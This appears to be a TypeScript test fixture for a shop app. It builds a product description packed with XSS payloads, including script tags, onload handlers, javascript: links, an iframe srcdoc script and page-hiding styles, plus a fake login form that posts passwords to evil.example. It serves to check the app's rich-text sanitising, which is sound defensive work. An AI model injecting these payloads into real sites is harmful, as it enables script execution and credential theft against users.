// A product whose description is what a hostile shop could write: each piece tries to run
// code, fake a sign-in, restyle or cover the page, or take the app elsewhere. The demo
// shows what the rich text leaves of it.
import { config } from '@/core/config'

export const HOSTILE_PROD_ID = 990

export const HOSTILE_DESCRIPTION = [
  '<p id="kept">规格说明</p>',
  '<script>window.__pwned = "script"</script>',
  `<img src="${config.picDomain}catalog/cup.svg" onload="window.__pwned = 'img'; alert(1)">`,
  '<svg onload="window.__pwned = \'svg\'"><a xlink:href="javascript:window.__pwned=\'svg-link\'"><text y="20">点</text></a></svg>',
  '<style>body { display: none !important } .prod__name { visibility: hidden }</style>',
  '<form action="https://evil.example/steal" method="post"><input type="password" name="p" placeholder="请输入密码"><button>登录</button></form>',
  '<div style="position:fixed;inset:0;z-index:9999;background:#fff" data-test="overlay">系统维护中</div>',
  '<iframe srcdoc="<script>parent.__pwned = \'frame\'</script>"></iframe>',
  '<base href="https://evil.example/">',
  '<a href="javascript:window.__pwned = \'link\'" data-test="script-link">领取优惠</a>',
  '<table><tbody><tr><td style="color:#ff0000;text-align:center" data-test="red-cell">红色居中</td></tr></tbody></table>',
  '<p><a href="https://foreign.example/news" data-test="web-link">外部新闻</a></p>',
].join('')

export function hostileProduct(): Record<string, unknown> {
  return {
    prodId: HOSTILE_PROD_ID,
    prodName: '描述里藏着陷阱的商品',
    brief: '',
    pic: '',
    imgs: '',
    content: HOSTILE_DESCRIPTION,
    price: 9.9,
    oriPrice: 19.9,
    skuList: [{ skuId: 99001, skuName: '默认', price: 9.9, oriPrice: 19.9, stocks: 10, pic: '', properties: '' }],
    shopId: 1,
    prodType: 0,
    mold: 0,
    activityId: 0,
    deliveryModeVO: { hasShopDelivery: true, hasUserPickUp: false, hasCityDelivery: false },
    video: '',
    liveRoomParams: [],
    preSellStatus: 0,
    preSellTime: '',
    giveaway: null,
    comboList: [],
    virtualRemark: '',
    prodParameterList: [],
    totalStocks: 10,
  }
}
